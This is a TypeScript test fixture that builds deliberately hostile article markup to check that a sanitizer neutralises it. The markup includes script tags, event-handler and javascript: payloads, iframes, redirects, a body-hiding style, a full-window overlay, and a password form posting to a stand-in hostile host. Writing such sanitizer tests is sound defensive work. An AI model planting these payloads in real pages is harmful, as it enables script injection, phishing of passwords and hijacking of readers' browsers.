// The markup of an article that came from a careless editor or a hostile account: everything in it that could
// run, load, navigate, submit or cover the window. The browser test shows that none of it takes effect, while the
// plain paragraph, the https link and the picture at the end still show.
import { HOSTILE_HOST } from './seed-chats';

/** What a piece of the markup sets on `window` should it ever run. */
export const HOSTILE_FLAG = '__hostile';

/** The article's only loadable picture; the markup refers to it by this resource path. */
export const HOSTILE_SAFE_PICTURE = '/upload/mp/hostile-safe.png';

const run = (name: string) => `window.${HOSTILE_FLAG}='${name}'`;

export const HOSTILE_ARTICLE_MARKUP = [
  '<p class="hostile-intro">这篇文章的排版来自第三方编辑器，夹带的东西一样都不该生效。</p>',
  `<script>${run('script')}</script>`,
  `<script src="//${HOSTILE_HOST}/article.js"></script>`,
  `<img class="hostile-onerror" src="/upload/mp/missing.png" onerror="${run('onerror')}">`,
  `<svg class="hostile-svg" onload="${run('svg')}"><circle r="10"></circle></svg>`,
  `<p class="hostile-onclick" onclick="${run('onclick')}" onmouseover="${run('onmouseover')}">点一下这段文字</p>`,
  `<a class="hostile-js" href="javascript:${run('javascript')}">javascript 链接</a>`,
  `<a class="hostile-js-mixed" href=" JaVaScRiPt:${run('javascript-mixed')}">大小写混写的 javascript 链接</a>`,
  `<a class="hostile-data-link" href="data:text/html,&lt;script&gt;parent.${HOSTILE_FLAG}='data'&lt;/script&gt;">data 链接</a>`,
  `<iframe class="hostile-frame" srcdoc="<script>parent.${HOSTILE_FLAG}='srcdoc'</script>"></iframe>`,
  `<iframe class="hostile-frame-src" src="https://${HOSTILE_HOST}/frame"></iframe>`,
  `<object class="hostile-object" data="https://${HOSTILE_HOST}/object.swf" type="application/x-shockwave-flash"></object>`,
  `<embed class="hostile-embed" src="https://${HOSTILE_HOST}/embed.swf">`,
  `<base href="https://${HOSTILE_HOST}/">`,
  `<meta http-equiv="refresh" content="0;url=https://${HOSTILE_HOST}/refresh">`,
  `<link rel="stylesheet" href="https://${HOSTILE_HOST}/article.css">`,
  '<style>body { display: none !important; }</style>',
  `<form class="hostile-form" action="https://${HOSTILE_HOST}/form" method="post">` +
    '<input name="password" type="password" placeholder="请输入密码"><button type="submit">提交</button></form>',
  '<div class="hostile-cover" style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:99999;' +
    'background:rgba(200,0,0,0.6)">盖住窗口</div>',
  '<p class="hostile-safe">正文的其余部分照常显示：' +
    '<a class="hostile-safe-link" href="https://example.com/article">一个普通的 https 链接</a></p>',
  `<img class="hostile-safe-img" src="${HOSTILE_SAFE_PICTURE}" alt="安全的图片">`,
].join('\n');
